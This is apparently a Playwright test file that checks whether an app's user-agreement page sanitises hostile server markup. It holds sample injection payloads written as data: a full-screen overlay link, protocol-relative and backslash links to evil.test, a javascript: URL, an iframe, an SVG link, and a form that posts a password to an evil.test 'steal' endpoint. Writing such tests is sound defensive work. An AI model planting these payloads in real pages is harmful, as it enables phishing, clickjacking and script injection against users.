/*
 * Feeds the agreement page markup that tries to cover it, post a form or lead elsewhere, and
 * checks what is left of it. The answer is scripted before openAgreement loads the page, and the
 * article it returns is where the later checks look. An ordinary link stays usable but opens in
 * the app's own web view page.
 */
import type { Page } from '@playwright/test'
import { appURL, expect, standIn, stopClock, test, waitOutAdvertisement } from './support'

test.beforeEach(async ({ request }) => {
  await standIn.reset(request)
})

const HOSTILE = [
  '<h3>一、协议的接受</h3>',
  '<p>详见<a href="https://help.tovira.test/rules">平台规则</a></p>',
  '<a href="https://evil.test/full" style="position:fixed;inset:0;z-index:9999;display:block">全屏链接</a>',
  '<p><a href="//evil.test/">协议外链</a> <a href="/\\evil.test">斜杠外链</a> <a href="javascript:window.hacked=1">脚本链接</a></p>',
  '<form action="https://evil.test/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
  '<iframe src="https://evil.test/frame"></iframe><svg><a href="https://evil.test/svg"><text>图形</text></a></svg>',
].join('')

/** The agreement with the server's markup, once the launch advertisement is over. */
async function openAgreement(page: Page) {
  // The clock has to be held before the page loads, or the advertisement's timers would start on
  // real time.
  await stopClock(page)
  await page.goto('/#/pages/news/protocol/protocol?id=1')
  await waitOutAdvertisement(page)
  await expect(page.locator('article').getByText('一、协议的接受')).toBeVisible()
  return page.locator('article')
}

test('the agreement\'s markup can neither cover the page, send a form nor leave the app', async ({ page, request }) => {
  await standIn.script(request, '/mobile/power/contact', { code: 200, result: { title: '用户服务协议', content: HOSTILE } })
  const article = await openAgreement(page)
  await expect(article.locator('[style], form, input, button, iframe, svg')).toHaveCount(0)
  await expect(article.getByText('图形')).toHaveCount(0)

  // the link that wanted to cover the page is an ordinary line of text now
  const box = await article.getByText('全屏链接').boundingBox()
  // With its styles kept, the link would be as tall as the window; a line of text stays under 60
  // pixels.
  expect(box!.height).toBeLessThan(60)

  // A browser reads "//host" as another site and takes a backslash for a slash, so the first two
  // both point outside.
  for (const name of ['协议外链', '斜杠外链', '脚本链接']) {
    await article.getByText(name).click()
    await expect(page).toHaveURL(/#\/pages\/news\/protocol\/protocol\?id=1$/)
  }
  expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()

  await article.getByRole('link', { name: '平台规则' }).click()
  await expect(page).toHaveURL(new RegExp(`#/pages/sub/webview/webview\\?url=${encodeURIComponent('https://help.tovira.test/rules')}$`))
  expect(new URL(page.url()).origin).toBe(new URL(appURL()).origin)
})
